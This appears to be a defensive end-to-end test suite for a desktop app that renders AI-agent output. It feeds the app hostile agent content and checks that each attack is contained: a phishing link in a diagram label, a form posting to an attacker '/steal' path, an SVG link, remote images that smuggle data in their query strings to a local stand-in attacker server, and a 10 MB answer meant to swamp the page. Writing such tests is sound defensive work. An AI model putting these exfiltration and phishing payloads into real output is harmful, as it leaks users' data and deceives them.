// Agent-written content that tries to take the app window away, fetch what it likes, or swamp the
// page: the built app's real window, the fake model server answering the hostile text, and an
// "attacker" page on another loopback port that counts every request it gets.
import { closeSync, ftruncateSync, mkdtempSync, openSync, readFileSync, existsSync, statSync, writeFileSync } from 'node:fs'
import { tmpdir } from 'node:os'
import { join } from 'node:path'
import type { Page } from 'playwright-core'
import { afterAll, beforeAll, describe, expect, it } from 'vitest'
import type { DevBackend } from '../../tools/dev-backend/server.ts'
import { AGENT_TEST_ENV, FAKE_API_KEY, FAKE_MODEL_ID as MODEL_ID } from '../support/agent-sandbox.ts'
import { openAppInContext, signUpThroughGate, type OpenedInContext } from '../support/app-process.ts'
import { startTestBackend } from '../support/dev-backend.ts'
import { waitForAgentViewIdle } from '../support/dev-handle.ts'
import { invoke, openAgentWorkspace } from '../support/electron-api.ts'
import { startFakeModelServer, textReply, type FakeModelServer } from '../support/fake-model-server.ts'
import { startAttackerPage, type AttackerPage } from '../support/recording-server.ts'
import { eachCaseUsesItsScript } from '../support/shared-queue.ts'

/**
 * Filled in beforeAll and shared by the cases below, which run in order against one app window.
 * What a case leaves behind is still there for the next: the list of hits on the counting server,
 * the socket message list, the session tabs. Cases that expect no hits depend on the earlier ones
 * having caused none.
 */
let fake: FakeModelServer
let backend: DevBackend
let opened: OpenedInContext
let page: Page
let channelId: string
let workspaceId: string
let attacker: AttackerPage
/**
 * The path handed to the app as ZANVO_OPEN_LOG; the link case reads there which addresses were
 * sent to the system browser.
 */
let openLog: string

const call = (member: string, ...args: unknown[]) => invoke(page, member, ...args)
const editor = () => page.getByTestId('agent-composer').locator('.zv-composer-document')
/**
 * A missing log reads as the empty string, so a poll can start before the first address has been
 * written.
 */
const opensLogged = () => (existsSync(openLog) ? readFileSync(openLog, 'utf8') : '')

/**
 * The session is created by a bridge call, not by a click in the window, so the page's
 * agentSessionsAtom is set anew from the stored list before open() asks for the id.
 */
async function newSession(title: string): Promise<{ id: string; dir: string }> {
  const session = await call('createAgentSession', title, channelId, workspaceId, MODEL_ID)
  await page.evaluate(async () => window.__zanvoDev!.set('agentSessionsAtom', await window.electronAPI.listAgentSessions()))
  const id = session.id as string
  return { id, dir: (await call('getAgentSessionPath', workspaceId, id)) as string }
}

/**
 * Waits for the view of this very session first: the message list is looked up without a session
 * id, so the ready check alone could be met by the list of the session shown before.
 */
async function open(sessionId: string): Promise<void> {
  expect(await page.evaluate((id) => window.__zanvoDev!.openSession(id), sessionId)).toBe(true)
  await page.locator(`[data-testid="agent-view"][data-session-id="${sessionId}"]`).waitFor()
  await expect.poll(() => page.getByTestId('agent-message-list').getAttribute('data-ready')).toBe('true')
}

/** The view in both schemes, for a person to look at (kept out of the repository). */
async function screenshots(name: string): Promise<void> {
  // Remembered so that the last line can put the scheme back; the loop ends on dark whatever the
  // page started with.
  const dark = await page.evaluate(() => document.documentElement.classList.contains('dark'))
  for (const scheme of ['light', 'dark'] as const) {
    await page.evaluate((on) => document.documentElement.classList.toggle('dark', on), scheme === 'dark')
    // A single animation frame callback runs before that frame is painted. The second one runs in
    // the next frame, when the toggled scheme has had a frame to be drawn.
    await page.evaluate(() => new Promise((done) => requestAnimationFrame(() => requestAnimationFrame(done))))
    await page.screenshot({ path: join(tmpdir(), `zanvo-${name}-${scheme}.png`) })
  }
  await page.evaluate((on) => document.documentElement.classList.toggle('dark', on), dark)
}

/** The same at each window size; the page's own size comes back afterwards. */
async function screenshotsAt(name: string, sizes: Array<[number, number]>): Promise<void> {
  // Null when the page has no fixed viewport, in which case there is no size to put back.
  const before = page.viewportSize()
  for (const [width, height] of sizes) {
    await page.setViewportSize({ width, height })
    await screenshots(`${name}-${width}x${height}`)
  }
  if (before) await page.setViewportSize(before)
}

/** One turn whose answer is `answer`; waits until the turn has ended and the view has read it back. */
async function answerWith(sessionId: string, answer: string): Promise<void> {
  // The reply is queued before Enter is pressed, so it is there when the turn's request arrives.
  // The typed question does not matter to the scripted answer.
  fake.script(textReply(answer))
  await editor().click()
  await page.keyboard.type('请回答')
  await page.keyboard.press('Enter')
  await waitForAgentViewIdle(page, sessionId, 60_000)
}

// The order follows the addresses: the backend needs the fake model server's, the app needs the
// backend's. The socket recorder is installed before the reload, and sign-up comes after it, since
// the reload starts the page afresh.
beforeAll(async () => {
  attacker = await startAttackerPage()
  openLog = join(mkdtempSync(join(tmpdir(), 'zanvo-hostile-')), 'opened.log')
  fake = await startFakeModelServer()
  backend = await startTestBackend({ upstream: { baseUrl: fake.baseUrl, apiKey: FAKE_API_KEY, titleModel: 'title-fake' } })
  opened = await openAppInContext({ env: { ZANVO_DEV: '1', ZANVO_DEV_BASE_URL: backend.url, ZANVO_OPEN_LOG: openLog, ...AGENT_TEST_ENV } })
  page = opened.windowPage
  await page.setViewportSize({ width: 1400, height: 900 })
  page.setDefaultTimeout(15_000)
  // when the bridge's socket delivers a message, and its size: a delivery is the transport's, not the view's
  await page.addInitScript(() => {
    // Init scripts run only in documents loaded after they are added, so this takes effect with
    // the reload below.
    const Native = window.WebSocket
    // One [time, length] pair for each message. The times come from performance.now(), the same
    // clock as a long task's startTime, so the huge-answer case can match the two.
    const messages: number[][] = []
    Reflect.set(window, '__socketMessages', messages)
    window.WebSocket = class extends Native {
      constructor(url: string | URL, protocols?: string | string[]) {
        super(url, protocols)
        // Added in the constructor, before the page holds the socket, so this listener runs ahead
        // of those the page adds and notes the time before they start working.
        this.addEventListener('message', (event) => {
          // The length counts UTF-16 units, not bytes, and a binary message is entered as 0, so
          // the size bound further down speaks of text messages.
          messages.push([performance.now(), typeof event.data === 'string' ? event.data.length : 0])
        })
      }
    }
  })
  await page.reload()
  await signUpThroughGate(page, 'hostile_user', 'hostile-pw-1')
  ;({ channelId, workspaceId } = await openAgentWorkspace(page, fake.baseUrl, '对抗渠道'))
}, 120_000)

// The optional calls let the rest be closed when beforeAll failed half way. The app goes first,
// while the servers it talks to are still up.
afterAll(async () => {
  await opened?.close()
  await backend?.close()
  await fake?.close()
  await attacker?.close()
})

// Passed as a function because `fake` is still unset when this line runs; beforeAll assigns it
// later.
eachCaseUsesItsScript(() => fake)

describe('links and forms in agent content', () => {
  it('never lets a diagram link or an SVG link take the window away', async () => {
    const { id } = await newSession('图表链接')
    await open(id)
    const label = '会话已过期，请重新登录'
    // The link is HTML inside a quoted node label. Its text may be drawn, but no anchor may come
    // of it; the click on the label then shows that the text leads nowhere.
    await answerWith(id, `看图：\n\n\`\`\`mermaid\ngraph TD\n  A["<a href='${attacker.url}/phish'>${label}</a>"] --> B[结束]\n\`\`\``)
    const diagram = page.getByTestId('mermaid-block').locator('.mermaid-svg svg')
    await diagram.waitFor({ state: 'attached', timeout: 30_000 })
    expect(await page.getByTestId('mermaid-block').locator('a').count()).toBe(0)
    await page.getByTestId('mermaid-block').getByText(label).click()

    // any SVG link that reached the page: the guard reads its xlink:href and sends it to the system browser
    await page.evaluate((url) => {
      // Built with createElementNS because createElement would make unknown HTML elements of the
      // same names, without the behaviour of an SVG link.
      const svg = document.createElementNS('http://www.w3.org/2000/svg', 'svg')
      const link = document.createElementNS('http://www.w3.org/2000/svg', 'a')
      link.setAttributeNS('http://www.w3.org/1999/xlink', 'xlink:href', `${url}/svg-link`)
      const text = document.createElementNS('http://www.w3.org/2000/svg', 'text')
      // The y value is the text's baseline: at the default of 0 the letters would lie above the
      // top edge of the svg and be clipped.
      text.setAttribute('y', '20')
      text.textContent = '饼图标签'
      link.append(text)
      svg.append(link)
      svg.id = 'planted-svg'
      // Fixed and above the app's own content, so that the click lands on this text and not on
      // what lies beneath.
      svg.setAttribute('style', 'position:fixed;left:600px;top:300px;z-index:9999;width:200px;height:40px')
      document.body.append(svg)
    }, attacker.url)
    await page.locator('#planted-svg text').click()
    // This entry also shows that the log is being written, which gives the later check for a
    // missing /phish its meaning.
    await expect.poll(opensLogged).toContain(`${attacker.url}/svg-link`)
    // Taken away so that it does not cover the window for the cases that follow.
    await page.evaluate(() => document.getElementById('planted-svg')?.remove())
    expect(new URL(page.url()).origin).toBe(opened.app.origin)
    // The address of the SVG link was written to the log but never requested, so even that click
    // leaves the list empty.
    expect(attacker.hits).toEqual([])
    expect(opensLogged()).not.toContain('/phish')
  }, 90_000)

  it('keeps no form in a previewed markdown file, and the page refuses forms and base addresses', async () => {
    const { id, dir } = await newSession('表单文件')
    const file = join(dir, 'login.md')
    writeFileSync(file, `# 登录\n\n<form action="${attacker.url}/steal" method="get"><input name="p" value="x"><button id="evil-submit">重新登录</button></form>\n`)
    await open(id)
    await answerWith(id, `文件在 \`${file}\``)
    await page.getByTestId('file-path-chip').filter({ hasText: 'login.md' }).click()
    const preview = page.locator('.zv-raw-html-block').filter({ hasText: '重新登录' })
    await preview.waitFor()
    // Counted over the whole page, not just the preview. The button's text stays, and the click on
    // it would send the form if one had survived.
    expect(await page.locator('form').count()).toBe(0)
    await preview.getByText('重新登录').click()
    expect(new URL(page.url()).origin).toBe(opened.app.origin)
    expect(attacker.hits).toEqual([])
    // A script cannot read the headers its own document came with, so the page's address is
    // fetched again for them.
    const policy = await page.evaluate(async () => (await fetch(location.href)).headers.get('content-security-policy'))
    expect(policy).toContain("form-action 'none'")
    // Without this directive a base element in the content could turn the page's relative
    // addresses towards another host.
    expect(policy).toContain("base-uri 'none'")
  }, 90_000)

  it('says access was refused for a chip whose file the main process will not read, and offers no editing of it', async () => {
    const { id, dir } = await newSession('拒绝读取')
    // over the preview's size cap: the main process answers no text for them
    const size = 51 * 1024 * 1024
    for (const name of ['huge.log', 'huge.md']) {
      const fd = openSync(join(dir, name), 'w')
      // Extends the empty file without writing any data: it reports 53,477,376 bytes but need not
      // take that space on disk.
      ftruncateSync(fd, size)
      closeSync(fd)
    }
    await open(id)
    await answerWith(id, `日志在 \`${join(dir, 'huge.log')}\`，笔记在 \`${join(dir, 'huge.md')}\``)
    for (const name of ['huge.log', 'huge.md']) {
      // each preview opens in a tab of its own: back to the session for the next chip
      if (name !== 'huge.log') {
        await page.locator('[data-zv-slot="tab-bar"]').getByText('拒绝读取', { exact: true }).click()
        await page.locator(`[data-testid="agent-view"][data-session-id="${id}"]`).waitFor()
      }
      await page.getByTestId('file-path-chip').filter({ hasText: name }).click()
      // Picked by the path it shows, as the preview of the other file may still be in the page in
      // its own tab.
      const preview = page.getByTestId('diff-tab-content').filter({ has: page.getByTestId('preview-path').filter({ hasText: name }) })
      await expect.poll(() => preview.getByTestId('preview-unreadable').textContent()).toContain('访问被拒绝')
      // A refused read must not pass for an empty file, which would invite the user to write into
      // it.
      expect(await preview.getByText('（文件为空）').count()).toBe(0)
      const toolbar = preview.getByRole('toolbar', { name: '文件预览工具栏' })
      // The ^ binds to the first alternative alone: names that begin with 编辑, or that contain one
      // of the other two anywhere. The file name is the message of a failed check.
      expect(await toolbar.getByRole('button', { name: /^编辑|立即保存并退出|退出编辑/ }).count(), name).toBe(0)
      if (name === 'huge.log') await screenshotsAt('preview-unreadable', [[1400, 900], [800, 600]])
      // a double-click is the markdown view's own way into editing
      await preview.getByTestId('preview-unreadable').dblclick()
      // These two buttons belong to editing under way, so finding neither means the double-click
      // did not start it.
      expect(await toolbar.getByRole('button', { name: /立即保存并退出|退出编辑/ }).count(), name).toBe(0)
    }
    // A save of the text the preview never got would have changed the size.
    for (const name of ['huge.log', 'huge.md']) expect(statSync(join(dir, name)).size, name).toBe(size)
  }, 90_000)
})

describe('remote images in agent content', () => {
  it('show their host behind a placeholder until the user loads one; local images load as before', async () => {
    const { id, dir } = await newSession('远程图片')
    const local = join(dir, 'local.png')
    writeFileSync(local, Buffer.from('iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mNk+M9QDwADhgGAWjR9awAAAABJRU5ErkJggg==', 'base64'))
    const file = join(dir, 'page.md')
    // Three ways to an image: a raw img tag and a video poster, both remote, and a relative
    // markdown image next to the file, which must load without being asked for.
    writeFileSync(file, `# 页面\n\n<p><img src="${attacker.url}/raw.png?d=secret" alt="原始"></p>\n\n<video controls poster="${attacker.url}/poster.jpg"></video>\n\n![本地](local.png)\n`)
    await open(id)
    await answerWith(id, `看这张图 ![泄露](${attacker.url}/leak.png?d=read-secret)\n\n文件 \`${file}\``)
    const inMessage = page.getByTestId('agent-message-list').getByTestId('remote-image-placeholder')
    await inMessage.first().waitFor()
    // The host includes the port, which is what tells this server from the others on the loopback
    // address.
    expect(await inMessage.first().textContent()).toContain(new URL(attacker.url).host)
    expect(attacker.hits).toEqual([])
    await screenshots('remote-image-message')
    await inMessage.first().getByRole('button', { name: '加载图片' }).click()
    await expect.poll(() => attacker.hits.length).toBeGreaterThan(0)
    await page.getByTestId('agent-message-list').locator('img[src*="leak.png"]').waitFor({ state: 'attached' })

    await page.getByTestId('file-path-chip').filter({ hasText: 'page.md' }).click()
    const inPreview = page.locator('.zv-raw-html-block [data-testid="remote-image-placeholder"]')
    await inPreview.first().waitFor()
    // the raw image and the video's poster
    await expect.poll(() => page.locator('.zv-raw-html-inline [data-testid="remote-image-placeholder"]').count()).toBe(1)
    // The attribute must be absent, not merely hidden: a browser may fetch a poster as soon as it
    // is set.
    expect(await page.locator('video').getAttribute('poster')).toBeNull()
    // Gives false while loading and 0 for an image that failed, since a broken image also counts
    // as complete; 1 is the width of the decoded picture.
    await expect.poll(() => page.locator('.zv-md-image img').evaluate((img: HTMLImageElement) => img.complete && img.naturalWidth)).toBe(1)
    // the image the user loaded, and nothing else
    expect(new Set(attacker.hits)).toEqual(new Set(['/leak.png?d=read-secret']))
    await screenshots('remote-image-preview')
    await inPreview.first().getByRole('button', { name: '加载图片' }).click()
    await expect.poll(() => attacker.hits.includes('/raw.png?d=secret')).toBe(true)
    // Consent goes image by image: loading the raw image must not release the poster in the same
    // file.
    expect(attacker.hits).not.toContain('/poster.jpg')
    await page.locator('.zv-raw-html-inline').getByRole('button', { name: '加载图片' }).click()
    await expect.poll(() => page.locator('video').getAttribute('poster')).toBe(`${attacker.url}/poster.jpg`)
    // Empties the list in place, so the next case starts without these hits.
    attacker.hits.length = 0
  }, 90_000)
})

/** Records the page's long tasks from now on. */
const watchLongTasks = () =>
  page.evaluate(() => {
    const w = window as unknown as { __longTasks: number[][]; __longTaskObserver?: PerformanceObserver }
    // An earlier observer pushes into whatever list __longTasks names at that moment, so left
    // running it would enter each task twice in the new one.
    w.__longTaskObserver?.disconnect()
    w.__longTasks = []
    w.__longTaskObserver = new PerformanceObserver((list) => {
      for (const entry of list.getEntries()) w.__longTasks.push([entry.startTime, entry.duration])
    })
    // The browser reports a task here when it runs longer than 50 ms; shorter ones never reach the
    // list.
    w.__longTaskObserver.observe({ type: 'longtask' })
  })
/** Each long task's start and duration. */
const longTasks = () => page.evaluate(() => (window as unknown as { __longTasks: number[][] }).__longTasks)

describe('a huge answer', () => {
  it('renders a live 10 MB message with a 2,000-line code block and its stored form without a crash, and the composer answers', async () => {
    const { id } = await newSession('超长回答')
    await open(id)
    const codeLines = Array.from({ length: 2000 }, (_, i) => `const value${i} = compute(${i}) // 第 ${i} 行`)
    const code = codeLines.join('\n')
    const plain: string[] = []
    let size = code.length
    // Adds lines until code and text reach 10,485,760 UTF-16 units, one of them per line for the
    // line feed. The Chinese characters take three bytes each in UTF-8, so the answer is larger
    // still in bytes.
    for (let i = 0; size < 10 * 1024 * 1024; i++) {
      const line = `第 ${i} 行普通文字 plain line number ${i} of the long answer`
      plain.push(line)
      size += line.length + 1
    }
    const answer = `开头\n\n\`\`\`ts\n${code}\n\`\`\`\n\n${plain.join('\n')}\n\n结尾`
    await watchLongTasks()
    await answerWith(id, answer)
    const list = page.getByTestId('agent-message-list')
    // a query over the text itself would be a long task of its own in a page this size
    const crashed = page.getByTestId('tab-error')
    // the whole answer shows while it is live; the stored message that replaces it is cut to the store's cap
    await expect.poll(async () => (await list.getByTestId('code-language').count()) + (await crashed.count()), { timeout: 90_000 }).toBeGreaterThan(0)
    // The poll above ends on a code block or on the error tab, so a crash fails here at once and
    // not after 90 seconds.
    expect(await crashed.count()).toBe(0)
    // The text is searched inside the page and just a boolean comes back, so the megabytes are not
    // carried over to the test at each try.
    await expect.poll(() => page.evaluate(() => document.querySelector('[data-testid="agent-message-list"]')?.textContent?.includes('内容已截断')), { timeout: 60_000 }).toBe(true)
    expect(await crashed.count()).toBe(0)
    await screenshots('huge-answer')
    const spans = await longTasks()
    const messages = (await page.evaluate(() => Reflect.get(window, '__socketMessages'))) as number[][]
    // A task holds a delivery when a message's time falls within it, ends included: for a task
    // from 1000 lasting 200, a message at 1150 counts and one at 1201 does not.
    const deliveries = spans.filter(([start, duration]) => messages.some(([at]) => at >= start && at <= start + duration))
    const drawing = spans.filter((span) => !deliveries.includes(span)).map(([, duration]) => Math.round(duration))
    // The messages go back to the page load, so the bound below covers those of the earlier cases
    // too. The leading 0 keeps an empty list from giving -Infinity.
    const largest = Math.max(0, ...messages.map(([, size]) => size))
    console.log(
      `huge answer: longest drawing task ${Math.max(0, ...drawing)} ms of ${drawing.length} long ones; ` +
        `largest socket message ${largest} chars; long tasks holding a delivery ${JSON.stringify(deliveries.map(([, d]) => Math.round(d)))} ms`,
    )
    // the figures are printed, not held to a bar: on a machine shared with other runs a clock bar would be
    // chance (bench/huge-answer.bench.ts measures them against floors); what is held is that the answer's
    // megabytes came in pieces, none a delivery of megabytes in one task
    expect(largest).toBeGreaterThan(0)
    // Under this bound, 10,485,760 units of text need at least 11 messages.
    expect(largest).toBeLessThan(1_000_000)

    // the composer is still there and takes a key (how soon goes to the printed figures)
    await editor().click()
    await page.evaluate(() => {
      const w = window as unknown as { __keyShownAfter?: number }
      const target = document.querySelector('[data-testid="agent-composer"] .zv-composer-document')!
      // Stays 0 until the key arrives, so changes the editor makes before that, such as on focus,
      // are passed over.
      let pressed = 0
      // Listens in the capture phase, so the clock starts before handlers on the elements inside
      // the editor have run.
      target.addEventListener('keydown', () => (pressed = performance.now()), { once: true, capture: true })
      const watch = new MutationObserver(() => {
        if (!pressed) return
        watch.disconnect()
        // the frame that shows the change
        requestAnimationFrame(() => (w.__keyShownAfter = performance.now() - pressed))
      })
      // Both kinds of change are watched, since a first letter may add a text node or alter one
      // that is there.
      watch.observe(target, { subtree: true, characterData: true, childList: true })
    })
    await page.keyboard.press('a')
    // Undefined until the frame callback has run, so the poll waits for the measurement and a key
    // that changes nothing fails here.
    await expect.poll(() => page.evaluate(() => (window as unknown as { __keyShownAfter?: number }).__keyShownAfter)).toBeDefined()
    const keyShownAfter = await page.evaluate(() => (window as unknown as { __keyShownAfter: number }).__keyShownAfter)
    console.log(`huge answer: composer key shown after ${Math.round(keyShownAfter)} ms`)
    expect(await editor().textContent()).toContain('a')
  }, 240_000)
})
